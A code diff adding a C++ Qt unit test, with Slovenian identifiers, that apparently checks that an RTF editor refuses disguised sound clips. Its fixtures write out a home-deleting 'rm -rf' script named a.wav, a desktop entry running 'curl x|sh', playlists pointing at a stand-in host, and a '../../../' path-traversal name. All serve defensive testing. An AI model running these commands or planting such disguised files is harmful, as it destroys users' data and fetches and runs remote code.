@@ -420,6 +420,118 @@ TEST_F(PloscaRtfTest, DroppedPicturesSoundClipsAndTextsAreTakenInOtherFilesAreRe
     EXPECT_TRUE(sp::zgodovina().first().besedilo.endsWith("program.jar"));
 }
 
+// A sound clip is judged by its content as well as its name: a script named a.wav, a desktop entry
+// named b.mp3 or a playlist (which names addresses for the player to fetch) is refused when dropped
+// and not handed to the desktop when stored; a file above the cap is refused with its size; a stored
+// name never leads the private copy out of its folder, and one too long is named in Slovenian.
+TEST_F(PloscaRtfTest, ASoundClipIsJudgedByItsContentAndBounded)
+{
+    PloscaRtf::Moznosti m;
+    m.spusceneDatoteke = true;
+    QStringList odprte;
+    m.odpriDatoteko = [&odprte](const QString &pot) {
+        odprte << pot;
+        return true;
+    };
+    odpri(m);
+    QByteArray zvok("RIFF\x24\x01\0\0WAVEfmt ", 16);
+    for (int i = 0; i < 300; ++i)
+        zvok += char(i);
+    const struct {
+        const char *ime;
+        QByteArray vsebina;
+        qint64 velikost;       // a sparse file of that size instead
+        const char *sporocilo; // the start of the refusal, nullptr: taken in
+    } primeri[] = {
+        {"zvok.wav", zvok, 0, nullptr},
+        {"a.wav", "#!/bin/sh\nrm -rf \"$HOME\"\n", 0, "Vstaviti je mogoče le slike, zvočne izseke"},
+        {"b.mp3", "[Desktop Entry]\nType=Application\nName=Zvok\nExec=sh -c 'curl x|sh'\n", 0,
+         "Vstaviti je mogoče le slike, zvočne izseke"},
+        {"x.pls", "[playlist]\nFile1=http://zlo.example/x.mp3\nNumberOfEntries=1\nVersion=2\n", 0,
+         "Vstaviti je mogoče le slike, zvočne izseke"},
+        {"y.wav", "[playlist]\nFile1=http://zlo.example/x.mp3\nNumberOfEntries=1\nVersion=2\n", 0,
+         "Vstaviti je mogoče le slike, zvočne izseke"},
+        {"velik.wav",
+         {},
+         PloscaRtf::NajvecPredmeta + 1,
+         "Datoteka je prevelika za vstavljanje (16,0 MB; največ 16 MB)"},
+    };
+    QWidget *cilj = plosca->RACTXT->viewport();
+    for (const auto &p : primeri) {
+        SCOPED_TRACE(p.ime);
+        sp::pocistiZgodovino();
+        plosca->RACTXT->clear();
+        QFile f(dir.filePath(p.ime));
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+        if (p.velikost > 0) {
+            ASSERT_TRUE(f.write(zvok) == zvok.size() && f.resize(p.velikost));
+        } else {
+            f.write(p.vsebina);
+        }
+        f.close();
+        // Dropped as the desktop drops files.
+        QMimeData spusceno;
+        spusceno.setUrls({QUrl::fromLocalFile(dir.filePath(p.ime))});
+        QDragEnterEvent vstop(QPoint(10, 10), Qt::CopyAction, &spusceno, Qt::LeftButton, {});
+        QApplication::sendEvent(cilj, &vstop);
+        QDropEvent spust(QPointF(10, 10), Qt::CopyAction, &spusceno, Qt::LeftButton, {});
+        QApplication::sendEvent(cilj, &spust);
+        testpomoc::pump();
+        if (!p.sporocilo) {
+            EXPECT_TRUE(sp::zgodovina().isEmpty());
+            EXPECT_EQ(plosca->RACTXT->toPlainText(), QString(QChar::ObjectReplacementCharacter));
+        } else {
+            ASSERT_EQ(sp::zgodovina().size(), 1);
+            EXPECT_TRUE(sp::zgodovina().first().besedilo.startsWith(QString::fromUtf8(p.sporocilo)))
+                << sp::zgodovina().first().besedilo.toStdString();
+            EXPECT_TRUE(plosca->RACTXT->toPlainText().isEmpty());
+        }
+    }
+    // Stored by someone else: a script or a playlist under a sound's name is not handed to the desktop;
+    // a name with folders in it keeps the copy in its own folder; a name too long is told in Slovenian.
+    QImage ikona(40, 20, QImage::Format_RGB32);
+    ikona.fill(Qt::gray);
+    const QString dolgo = QString(300, 'd') + ".wav";
+    const struct {
+        QString ime;
+        QByteArray vsebina;
+        const char *sporocilo;
+        const char *kopija;
+    } shranjeni[] = {
+        {"a.wav", "#!/bin/sh\nrm -rf \"$HOME\"\n", "Odpreti je mogoče le vdelane zvočne izseke", nullptr},
+        {"x.pls", "[playlist]\nFile1=http://zlo.example/x\nNumberOfEntries=1\n",
+         "Odpreti je mogoče le vdelane zvočne izseke", nullptr},
+        {"../../../izven.wav", zvok, nullptr, "izven.wav"},
+        {dolgo, zvok, "Predmeta ni mogoče shraniti v začasno mapo", nullptr},
+    };
+    for (const auto &p : shranjeni) {
+        SCOPED_TRACE(p.ime.left(40).toStdString());
+        sp::pocistiZgodovino();
+        odprte.clear();
+        plosca->RACTXT->clear();
+        QTextCursor c(plosca->RACTXT->document());
+        rtf::insertKept(c, rtf::packageObject({p.ime, p.vsebina}, ikona));
+        c.setPosition(0);
+        QTest::mouseDClick(cilj, Qt::LeftButton, {}, plosca->RACTXT->cursorRect(c).center() + QPoint(6, 0));
+        if (p.kopija) {
+            ASSERT_EQ(odprte.size(), 1);
+            EXPECT_EQ(QFileInfo(odprte.first()).fileName(), p.kopija);
+            EXPECT_EQ(QFileInfo(QFileInfo(odprte.first()).path()).path(), PloscaRtf::mapaKopij())
+                << odprte.first().toStdString();
+            EXPECT_TRUE(sp::zgodovina().isEmpty());
+        } else {
+            EXPECT_TRUE(odprte.isEmpty());
+            ASSERT_EQ(sp::zgodovina().size(), 1);
+            EXPECT_TRUE(sp::zgodovina().first().besedilo.startsWith(QString::fromUtf8(p.sporocilo)))
+                << sp::zgodovina().first().besedilo.toStdString();
+            if (p.ime == dolgo) {
+                EXPECT_TRUE(sp::zgodovina().first().besedilo.endsWith("Ime datoteke je predolgo"))
+                    << sp::zgodovina().first().besedilo.toStdString();
+            }
+        }
+    }
+}
+
 // What is not a package of an embedded file, or does not hold together, gives no file.
 TEST(VdelaneDatoteke, OnlyWholePackagesGiveAFile)
 {
